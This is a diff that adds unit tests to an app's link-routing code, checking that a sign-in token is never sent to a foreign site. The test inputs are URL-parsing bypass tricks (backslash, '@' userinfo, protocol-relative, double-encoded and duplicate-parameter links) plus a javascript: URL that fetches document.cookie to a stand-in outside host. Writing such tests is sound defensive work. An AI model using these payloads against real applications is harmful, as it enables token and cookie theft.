@@ -7,7 +7,8 @@ import { setWechatPlatform } from '@/platform/wechat';
 import { AuthService } from '@/service/auth_service';
 import { UserData } from '@/service/model/user_data';
 import { App } from './app';
-import { Navigator } from './navigator';
+import { parseBrowserUrl } from './link';
+import { Navigator, parseRouteName } from './navigator';
 import { Registry } from './registry';
 
 const sheet = vi.hoisted(() => ({ answer: undefined as unknown }));
@@ -229,6 +230,92 @@ describe('App.push markers', () => {
       expect(vi.mocked(toast).mock.calls.some(([text]) => text === '已退出')).toBe(times === 1);
     },
   );
+});
+
+describe('App.push never hands the token to another site', () => {
+  const OTHER = 'http://other.example';
+  const serviceOrigin = new URL(BASE).origin;
+  const enc = encodeURIComponent;
+
+  /** What the browser page will load for an opened route: its "url" parameter, read as the page reads it. */
+  function loadedBy(name: string): URL | undefined {
+    if (name.startsWith('browser-object:')) return parseBrowserUrl(name.slice('browser-object:'.length));
+    const { path, query } = parseRouteName(name);
+    return path === '/browser' ? parseBrowserUrl(query.url) : undefined;
+  }
+
+  // Links as notices, pushes, rich text and web pages hand them over; all of them pass through here.
+  it.each([
+    `/browser?url=${OTHER}/x?--token--`,
+    `/browser?url=${enc(`${OTHER}/x?--token--`)}`,
+    `/browser?url=${enc(`${OTHER}/x?a=1`)}%26--token--`,
+    ` /browser?url=${OTHER}/x?--token--`,
+    `/browser?url=${OTHER}/x?--token--&--fullscreen--`,
+    `/browser?url=${OTHER}/x?a=1&--fullscreen--&--token--`,
+    `/browser?url=${enc(enc(`${OTHER}/x?--token--`))}`,
+    '/browser?url=HTTP://other.example/?--token--',
+    '/browser?url=hTtPs://other.example/?--token--',
+    '/browser?url=//other.example/?--token--',
+    '/browser?url=http:\\\\other.example\\?--token--',
+    '/browser?url=/\\other.example/?--token--',
+    `/browser?url=${BASE}@other.example/?--token--`,
+    `/browser?url=${enc(`${BASE}@other.example/`)}?--token--`,
+    `/browser?url=${BASE}.other.example/?--token--`,
+    `/browser?url=${BASE}/ok&url=${OTHER}/?--token--`,
+    `/browser/deeper?url=${OTHER}/?--token--`,
+    `browser?url=${OTHER}/?--token--`,
+    `/browser?url=javascript:fetch('${OTHER}/?'+document.cookie)//--token--`,
+    `${OTHER}/x?--token--`,
+    `${BASE}@other.example/?--token--`,
+    `${BASE.replace('http:', 'https:')}/x?--token--`,
+    'HTTP://other.example/?--token--',
+  ])('%j opens without the token, after the sign-in gate', async (link) => {
+    signIn();
+    void App.push(link);
+    await vi.waitFor(() => expect(opened()).toHaveLength(1));
+    expect(auth.isLoginOrToLogin).toHaveBeenCalled();
+    const [route] = opened();
+    expect(route).not.toContain(TOKEN);
+    expect(route).not.toContain('--token--');
+    const url = loadedBy(route);
+    if (url) expect(url.href).not.toContain(TOKEN);
+  });
+
+  it.each([`${OTHER}/x?--token--`, `${BASE}@other.example/?--token--`, `browser://plugin/x?--token--`])(
+    'with a page context too: %j',
+    async (link) => {
+      signIn();
+      void App.push(link, { context: {} });
+      await vi.waitFor(() => expect(opened()).toHaveLength(1));
+      const url = loadedBy(opened()[0]);
+      expect(url?.origin === serviceOrigin).toBe(url?.href.includes(`token=${TOKEN}`));
+    },
+  );
+
+  it.each([
+    ['an app page', '/pages/company/company?--token--'],
+    ['a service page', 'browser://plugin/x?--token--'],
+    ['a service page at a user-info-looking path', 'browser://@other.example/?--token--'],
+    ['a service address', `${BASE}/plugin/x?a=1&--token--`],
+    ['a browser route to the service, encoded', `/browser?url=${enc(`${BASE}/plugin/x?--token--`)}`],
+    ['a browser route to the service, as written', `/browser?url=${BASE}/plugin/x?--token--`],
+    [
+      'a browser route to the service in capitals',
+      `/browser?url=${enc(`${BASE.toUpperCase()}/x?--token--`)}`,
+    ],
+  ])('%s still carries the token: %j', async (_case, link) => {
+    signIn();
+    void App.push(link);
+    await vi.waitFor(() => expect(opened()).toHaveLength(1));
+    const [route] = opened();
+    const url = loadedBy(route);
+    if (route.startsWith('/browser')) {
+      expect(url?.origin).toBe(serviceOrigin);
+      expect(url?.searchParams.get('token')).toBe(TOKEN);
+    } else {
+      expect(route).toBe(`/pages/company/company?token=${TOKEN}`);
+    }
+  });
 });
 
 describe('App.push tabs', () => {
